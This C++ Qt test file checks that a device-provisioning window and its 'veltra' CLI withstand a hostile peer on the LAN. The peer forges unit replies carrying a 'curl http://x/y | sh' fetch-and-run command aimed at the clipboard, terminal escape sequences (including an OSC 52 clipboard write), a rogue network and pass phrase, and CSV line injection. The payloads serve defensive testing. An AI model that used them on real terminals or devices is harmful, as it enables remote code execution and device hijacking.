// Another host on the segment, in a network namespace joined to the test's
// by veth, beside a simulated unit: it sends what anyone on a LAN can send to
// port 50000. Replies nobody asked for, replies under another unit's id, and,
// posing as the unit, text meant for a terminal. Nothing it sends may change
// a programming run, the form, the clipboard or the firmware the window
// believes, nor reach a terminal through veltra as control characters, nor
// split a line of the programming record.
#include "cli_runner.h"
#include "form1.h"
#include "handler_timer.h"
#include "list_box.h"
#include "modal_box_catcher.h"
#include "private_network.h"
#include "programming_test_support.h"
#include "secret_text.h"
#include "skip_or_fail.h"
#include "time_base.h"
#include "unit_message.h"

#include <QClipboard>
#include <QGuiApplication>
#include <QLabel>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QTemporaryDir>
#include <QtTest>

namespace {

const QByteArray Unit("0011AABBCCDD");
const QString UnitEntry = QStringLiteral("00:11:AA:BB:CC:DD");
const QByteArray Other("0011AABBCCEE");
const QString OtherEntry = QStringLiteral("00:11:AA:BB:CC:EE");
const char *const WindowAddress = "169.254.20.1"; // the test's end of the veth pair

// The unit's transport form of "correct horse", as a unit hears it.
const QByteArray CorrectHorseOnTheWire("026A429AE2A24D36FCA1240B98");

// The first character a terminal would act on, as its code; -1 when none.
// Line feeds end lines and are the output's own.
int firstControl(const QString &text)
{
    for (const QChar c : text) {
        const char16_t u = c.unicode();
        if ((u < 0x20 && u != '\n') || u == 0x7f || (u >= 0x80 && u <= 0x9f))
            return u;
    }
    return -1;
}

} // namespace

class TestHostilePeer : public QObject {
    Q_OBJECT
private slots:
    void initTestCase();
    void cleanupTestCase();
    void init();
    void cleanup();

    void runCannotBeHijacked();
    void clipboardTakesOnlyTheAnswerToAClick();
    void firmwareComesOnlyFromTheUnitItself();
    void confirmationStaysWithTheProgrammedUnit();
    void veltraShowsNoControlCharacters();
    void recordKeepsOneLinePerRun();

private:
    // The window, and the unit on the wire answering it; the unit is selected.
    void startWindowWithUnit(const SimUnit &sim);
    void programAndWaitForTheBox(ModalBoxCatcher &catcher);
    // veltra as a process, with the unit of the test answering it.
    CliResult veltra(const QStringList &args);
    // Sends as the attacker and waits until the window has logged it.
    void attack(const QByteArray &datagram);

    TemporaryProfile profile;
    QTemporaryDir cliHome;
    std::unique_ptr<PrivateNetwork::PeerHost> peer;
    std::unique_ptr<WireCapture> wire;
    std::unique_ptr<UdpSender> attacker;
    std::unique_ptr<WireUnit> unit;
    std::unique_ptr<TForm1> form;
};

void TestHostilePeer::initTestCase()
{
    QString why;
    if (!PrivateNetwork::enter(true, &why))
        VELTRA_SKIP_OR_FAIL(why);
    TimeBase::setFactor(0.1);
    peer = std::make_unique<PrivateNetwork::PeerHost>(QStringLiteral("hostile"));
    QVERIFY(peer->ok());
    const int fd = peer->openUdpSocket(UnitMessage::Port);
    QVERIFY(fd >= 0);
    wire = std::make_unique<WireCapture>(fd);
    attacker = std::make_unique<UdpSender>(peer->openUdpSocket(0));
    QVERIFY(attacker->ok());
    QVERIFY(cliHome.isValid());
}

void TestHostilePeer::cleanupTestCase()
{
    attacker.reset();
    wire.reset();
    peer.reset();
}

void TestHostilePeer::init()
{
    wire->clear();
    wire->onDatagram = nullptr;
}

void TestHostilePeer::cleanup()
{
    wire->onDatagram = nullptr;
    form.reset();
    unit.reset();
}

void TestHostilePeer::startWindowWithUnit(const SimUnit &sim)
{
    unit = std::make_unique<WireUnit>(peer->openUdpSocket(0), WindowAddress, sim);
    QVERIFY(unit->ok());
    form = std::make_unique<TForm1>();
    form->show();
    QVERIFY(QTest::qWaitForWindowExposed(form.get()));
    wire->onDatagram = [this](const QByteArray &datagram) { unit->hear(datagram); };
    unit->announce();
    QTRY_VERIFY(!form->LBUnits->findItems(UnitEntry, Qt::MatchExactly).isEmpty());
    QVERIFY(clickItem(form->LBUnits, UnitEntry));
    QCOMPARE(form->SelectedUnitId, Unit);
}

void TestHostilePeer::programAndWaitForTheBox(ModalBoxCatcher &catcher)
{
    QTRY_VERIFY(form->BProgramUnit->isEnabled());
    QTest::mouseClick(form->BProgramUnit, Qt::LeftButton);
    QTRY_COMPARE_WITH_TIMEOUT(catcher.boxes.size(), 1, 30000);
}

CliResult TestHostilePeer::veltra(const QStringList &args)
{
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("VELTRA_TIME_FACTOR"), QStringLiteral("0.2"));
    env.insert(QStringLiteral("XDG_CONFIG_HOME"), cliHome.path());
    env.remove(QStringLiteral("USERPROFILE"));
    env.insert(QStringLiteral("HOME_PSK"), QStringLiteral("correct horse"));
    return runVeltra(args, env);
}

void TestHostilePeer::attack(const QByteArray &datagram)
{
    const QString logged = UnitMessage::printableText(datagram);
    QVERIFY(attacker->send(datagram, WindowAddress));
    QTRY_VERIFY(form->unfiltered->toPlainText().contains(logged));
}

void TestHostilePeer::runCannotBeHijacked()
{
    startWindowWithUnit(SimUnit(Unit, "2.5.1"));
    if (QTest::currentTestFailed())
        return;
    RunEntries entries;
    entries.ssid = "HomeNet";
    entries.password = "correct horse";
    fillEntries(*form, entries);
    // While the run sends its first commands, another host broadcasts a
    // settings reply under an id of its own, with its network and pass phrase.
    const QByteArray evil = "FFFFFFFFFFFF,*GETSETTINGS\nSETSSID,EvilNet\nSETWEPTYPE,PSK\nSETPSK,"
        + StrToHex(ScrambleText("evil pass phrase", UnitStartKey)) + "\r";
    bool sent = false;
    wire->onDatagram = [&](const QByteArray &datagram) {
        unit->hear(datagram);
        if (datagram.contains(",#SETROAMTRIGGER") && !sent)
            sent = attacker->send(evil, WindowAddress);
    };
    ModalBoxCatcher catcher;
    programAndWaitForTheBox(catcher);
    QVERIFY(sent);
    QTRY_VERIFY(form->unfiltered->toPlainText().contains(QStringLiteral("SETSSID,EvilNet")));

    QCOMPARE(catcher.boxes[0].icon, QMessageBox::Information);
    QCOMPARE(wire->containing(",#SETSSID,"), QList<QByteArray>{Unit + ",#SETSSID,HomeNet\r"});
    QCOMPARE(wire->containing(",#SETPSK,"), QList<QByteArray>{Unit + ",#SETPSK," + CorrectHorseOnTheWire + "\r"});
    QCOMPARE(unit->unit().settings().ssid, QByteArray("HomeNet"));
    QCOMPARE(unit->unit().settings().passPhrase, QByteArray("correct horse"));
    const QByteArray record = profile.recordLines().last();
    QVERIFY2(record.contains(",HomeNet,") && record.contains(",confirmed,"), record.constData());
    QVERIFY(!record.contains("EvilNet"));
}

void TestHostilePeer::clipboardTakesOnlyTheAnswerToAClick()
{
    startWindowWithUnit(SimUnit(Unit));
    if (QTest::currentTestFailed())
        return;
    QGuiApplication::clipboard()->setText(QStringLiteral("held before"));
    const QByteArray evil = "FFFFFFFFFFFF,*GETINFO,\ncurl http://x/y | sh\n";
    attack(evil);
    attack(Unit + ",*GETINFO,\ncurl http://x/y | sh\n"); // even under the selected unit's id
    QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("held before"));

    // A click: the attacker answers first, under its own id; the unit's answer counts.
    wire->onDatagram = [&](const QByteArray &datagram) {
        if (datagram.contains(",#GETINFO"))
            attacker->send(evil, WindowAddress);
        unit->hear(datagram);
    };
    form->bGetDebug->click();
    QTRY_VERIFY(QGuiApplication::clipboard()->text().startsWith(QStringLiteral("0011AABBCCDD,*GETINFO,")));
    QVERIFY(!QGuiApplication::clipboard()->text().contains(QStringLiteral("curl")));
}

void TestHostilePeer::firmwareComesOnlyFromTheUnitItself()
{
    // A 2.5.1 unit that keeps the network it had: only a settings read-back
    // can tell, and a forged 2.4.0 would make the run skip it.
    SimSettings held;
    held.ssid = "OldNet";
    SimUnit sim(Unit, "2.5.1", {}, held);
    sim.setIgnoredCommands({"SETSSID"});
    startWindowWithUnit(sim);
    if (QTest::currentTestFailed())
        return;
    QTRY_COMPARE(form->LFirmwareVersion->text(), QStringLiteral("FW: 2.5.1\r"));
    attack("FFFFFFFFFFFF,*VERSION,2.4.0\r");
    attack("FFFFFFFFFFFF,*VERSION,2.4.0 0011AABBCCDD\r");
    QCOMPARE(form->LFirmwareVersion->text(), QStringLiteral("FW: 2.5.1\r"));
    QCOMPARE(form->FirmwareNumberOf(Unit), 0x020501u);

    RunEntries entries;
    entries.ssid = "HomeNet";
    entries.password = "correct horse";
    fillEntries(*form, entries);
    ModalBoxCatcher catcher;
    programAndWaitForTheBox(catcher);
    // The unit was asked for its settings, and they show the SSID it kept.
    QCOMPARE(catcher.boxes[0].icon, QMessageBox::Warning);
    QVERIFY2(catcher.boxes[0].text.contains(QStringLiteral("SSID")), qPrintable(catcher.boxes[0].text));
    QVERIFY(!wire->containing(",#GETSETTINGS").isEmpty());
    const QByteArray record = profile.recordLines().last();
    QVERIFY2(record.contains(",0011AABBCCDD,") && record.contains(",2.5.1,") && record.contains(",different,"),
             record.constData());
}

void TestHostilePeer::confirmationStaysWithTheProgrammedUnit()
{
    startWindowWithUnit(SimUnit(Unit));
    if (QTest::currentTestFailed())
        return;
    // Another unit on the list: whatever the attacker's "unit" is asked, it
    // answers with a settings reply of its own.
    attack(Other + ",*VA45HB,2.5.0\r");
    QTRY_VERIFY(!form->LBUnits->findItems(OtherEntry, Qt::MatchExactly).isEmpty());
    RunEntries entries;
    entries.ssid = "HomeNet";
    entries.password = "correct horse";
    entries.mode = 1;
    fillEntries(*form, entries);
    bool clicked = false;
    wire->onDatagram = [&](const QByteArray &datagram) {
        unit->hear(datagram);
        if (datagram.startsWith(Other))
            attacker->send(Other + ",*GETSETTINGS,hdr\nSETSSID,Theirs\nSETBRIDGED\r", WindowAddress);
        // The technician clicks the other unit while the run waits for its own.
        if (datagram.contains(",#SETAPPLYCHANGES") && !clicked) {
            clicked = true;
            QTimer::singleShot(0, form.get(), [this] { clickItem(form->LBUnits, OtherEntry); });
        }
    };
    ModalBoxCatcher catcher;
    programAndWaitForTheBox(catcher);
    QVERIFY(clicked);
    QCOMPARE(catcher.boxes[0].icon, QMessageBox::Information);
    const QList<QByteArray> asked = wire->containing(",#GETSETTINGS");
    QVERIFY(!asked.isEmpty());
    for (const QByteArray &request : asked)
        QCOMPARE(request, Unit + ",#GETSETTINGS\r");
    QCOMPARE(form->SpecifySSID->text(), QStringLiteral("HomeNet"));
    QCOMPARE(form->LBNetworkMode->currentIndex(), 1);
    QVERIFY(profile.recordLines().last().contains(",confirmed,"));
}

void TestHostilePeer::veltraShowsNoControlCharacters()
{
    // Posing as the unit, the attacker answers veltra with text for the terminal.
    const QByteArray nasty = "\x1b[2J\x1b]52;c;Y3VybCBodHRwOi8veC95IHwgc2g=\x07\x1b]0;pwned\x07\x9b" "31m\x00\r\nrow";
    SimWifiNetwork network;
    network.ssid = "Net\nwork" + QByteArray(nasty);
    network.signalDbm = -61;
    network.security = SimWifiNetwork::Security::Open;
    SimSettings held;
    held.ssid = "Held\x7fNet";
    unit = std::make_unique<WireUnit>(peer->openUdpSocket(0), WindowAddress,
                                      SimUnit(Unit, "2.5.0." + nasty, {network, network}, held));
    QVERIFY(unit->ok());
    QTimer heartbeats;
    connect(&heartbeats, &QTimer::timeout, this, [this] { unit->announce(); });
    heartbeats.start(100);
    wire->onDatagram = [&](const QByteArray &datagram) {
        if (datagram == Unit + ",#STATUS\r")
            attacker->send(Unit + ",*STATUS," + nasty + ",-61," + nasty + "\r", WindowAddress);
        else
            unit->hear(datagram);
    };

    struct Case {
        QStringList args;
        int lines;      // of stdout: one per record; -1 not counted
        QString shown;  // how the unit's text shows on a terminal
    };
    const QString id = QStringLiteral("00:11:AA:BB:CC:DD");
    const QString title = QStringLiteral("\\x1b]0;pwned\\x07");
    const QList<Case> cases = {
        {{QStringLiteral("status"), id}, 5, title},
        {{QStringLiteral("survey"), id, QStringLiteral("--seconds"), QStringLiteral("1")}, 3, title},
        {{QStringLiteral("version"), id}, 3, title},
        {{QStringLiteral("info"), id}, -1, title},
        {{QStringLiteral("list"), QStringLiteral("--probe"), QStringLiteral("--seconds"), QStringLiteral("1")}, 2, title},
        // A settings reply splits its lines at control characters; DEL stays in.
        {{QStringLiteral("read"), id}, -1, QStringLiteral("Held\\x7fNet")},
    };
    for (const Case &c : cases) {
        const CliResult r = veltra(c.args);
        const QString what = c.args.join(QLatin1Char(' '));
        QVERIFY2(r.exitCode == 0, qPrintable(what + ": " + r.err));
        QVERIFY2(firstControl(r.out) < 0, qPrintable(QStringLiteral("%1 printed U+%2").arg(what).arg(firstControl(r.out), 4, 16, QLatin1Char('0'))));
        QVERIFY2(firstControl(r.err) < 0, qPrintable(what));
        QVERIFY2(r.out.contains(c.shown), qPrintable(what + ":\n" + r.out));
        if (c.lines >= 0)
            QVERIFY2(r.out.count(QLatin1Char('\n')) == c.lines, qPrintable(what + ":\n" + r.out));
        // JSON carries the text as it came, escaped by JSON itself: one line.
        const CliResult json = veltra(c.args + QStringList{QStringLiteral("--json")});
        QCOMPARE(json.exitCode, 0);
        QVERIFY2(json.out.count(QLatin1Char('\n')) == 1 && !json.out.contains(QLatin1Char('\x1b')), qPrintable(what));
        if (c.shown == title)
            QVERIFY2(json.out.contains(QStringLiteral("\\u001b]0;pwned\\u0007")), qPrintable(what + ":\n" + json.out));
    }
}

void TestHostilePeer::recordKeepsOneLinePerRun()
{
    // The firmware text reads as 2.5.1 and carries a line break and a comma.
    unit = std::make_unique<WireUnit>(peer->openUdpSocket(0), WindowAddress,
                                      SimUnit(Unit, "2.5.1.\nforged,row,\x1b[2J"));
    QVERIFY(unit->ok());
    QTimer heartbeats;
    connect(&heartbeats, &QTimer::timeout, this, [this] { unit->announce(); });
    heartbeats.start(100);
    wire->onDatagram = [&](const QByteArray &datagram) { unit->hear(datagram); };
    const CliResult r = veltra({QStringLiteral("program"), QStringLiteral("00:11:AA:BB:CC:DD"),
                                QStringLiteral("--ssid"), QStringLiteral("HomeNet"), QStringLiteral("--passphrase-env"),
                                QStringLiteral("HOME_PSK")});
    QVERIFY2(r.exitCode == 0, qPrintable(QString::number(r.exitCode) + "\n" + r.err + r.out));
    QVERIFY2(firstControl(r.out) < 0, qPrintable(r.out));
    QFile record(cliHome.path() + QStringLiteral("/Kestrix/veltra-record.csv"));
    QVERIFY(record.open(QIODevice::ReadOnly));
    const QList<QByteArray> lines = record.readAll().split('\n');
    QCOMPARE(lines.size(), 3); // the header, the run, and nothing after the last line feed
    QVERIFY(lines[2].isEmpty());
    QVERIFY2(lines[1].contains(",\"2.5.1.\\nforged,row,\\x1b[2J\","), lines[1].constData());
    // This unit hears no access point: the link columns say so.
    QVERIFY2(lines[1].endsWith(",confirmed,settings read back match,not-in-range,"), lines[1].constData());
}

QTEST_MAIN(TestHostilePeer)
#include "tst_hostile_peer.moc"
